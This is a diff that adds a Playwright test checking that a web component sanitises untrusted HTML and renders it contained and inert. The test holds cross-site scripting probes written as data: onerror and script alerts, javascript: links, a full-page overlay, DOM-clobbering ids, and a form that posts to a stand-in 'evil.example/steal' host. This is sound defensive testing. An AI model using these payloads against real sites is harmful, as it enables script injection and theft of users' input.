@@ -1,0 +1,60 @@
+import { expect, test } from '@playwright/test';
+import { addSiteAndLogIn, control, currentScreen } from './helpers';
+
+test.beforeEach(async ({ request }) => {
+  await control(request, 'reset');
+});
+
+test('site markup is sanitised by the browser, contained and inert, and its links are captured', async ({ page, baseURL }) => {
+  const warnings: string[] = [];
+  page.on('console', (message) => {
+    if (message.type() === 'warning') warnings.push(message.text());
+  });
+  await addSiteAndLogIn(page, baseURL);
+  await page.evaluate(() => {
+    (window as any).opened = [];
+    window.open = ((url: string) => {
+      (window as any).opened.push(url);
+      return null;
+    }) as typeof window.open;
+    (window as any).alerted = false;
+    window.alert = () => ((window as any).alerted = true);
+  });
+  const screen = currentScreen(page);
+  await screen.evaluate((el) => {
+    const text = document.createElement('tq-format-text');
+    text.id = 'probe';
+    (text as any).text = [
+      '<p id="getElementById" name="tqApp">Hello</p>',
+      '<img src="x" onerror="alert(1)"><script>alert(2)</script>',
+      '<div style="position:fixed;inset:0;z-index:2147483647;background:red">overlay</div>',
+      '<form action="https://evil.example/steal"><input name="q"><button>Send</button></form>',
+      '<a id="js" href="javascript:alert(3)">js</a> <a id="out" href="https://example.org/page">out</a>',
+      '<svg><a href="javascript:alert(4)"><text>svg</text></a></svg>',
+    ].join('');
+    el.querySelector('.tq-content, tq-content')?.prepend(text) ?? el.append(text);
+  });
+  const box = page.locator('#probe .tq-format-text-box');
+  await expect(box).toContainText('Hello');
+
+  expect(await box.locator('script, form, [onerror]').count()).toBe(0);
+  expect(await page.evaluate(() => typeof document.getElementById)).toBe('function');
+  await expect(box.locator('p')).toHaveAttribute('id', 'user-content-getElementById');
+  expect(await box.evaluate((el) => getComputedStyle(el).contain)).toContain('paint');
+  // The fixed block stays inside the box: the app's own header is still the element at the top of the page.
+  const header = await screen.locator('tq-header').boundingBox();
+  const onTop = await page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('tq-header') !== null, {
+    x: header!.x + header!.width / 2,
+    y: header!.y + header!.height / 2,
+  });
+  expect(onTop).toBe(true);
+
+  // The contained overlay still covers the box itself, so the links are clicked as events.
+  await box.locator('a', { hasText: 'js' }).dispatchEvent('click');
+  await box.locator('a', { hasText: 'out' }).dispatchEvent('click');
+  await expect.poll(() => page.evaluate(() => (window as any).opened.length)).toBeGreaterThan(0);
+  const opened: string[] = await page.evaluate(() => (window as any).opened);
+  expect(opened.join()).not.toContain('javascript');
+  expect(await page.evaluate(() => (window as any).alerted)).toBe(false);
+  expect(warnings.join('\n')).not.toContain('DOMPurify does not work');
+});
